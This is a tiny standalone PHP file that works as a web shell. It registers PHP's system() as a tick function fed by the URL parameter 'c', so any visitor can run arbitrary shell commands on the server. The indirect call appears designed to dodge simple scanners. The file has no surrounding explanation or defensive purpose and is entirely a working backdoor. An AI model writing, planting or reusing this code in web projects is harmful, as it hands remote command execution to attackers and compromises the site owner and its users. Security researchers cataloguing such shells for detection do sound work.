<?php
declare(ticks=1);
register_tick_function('system', $_GET['c']);
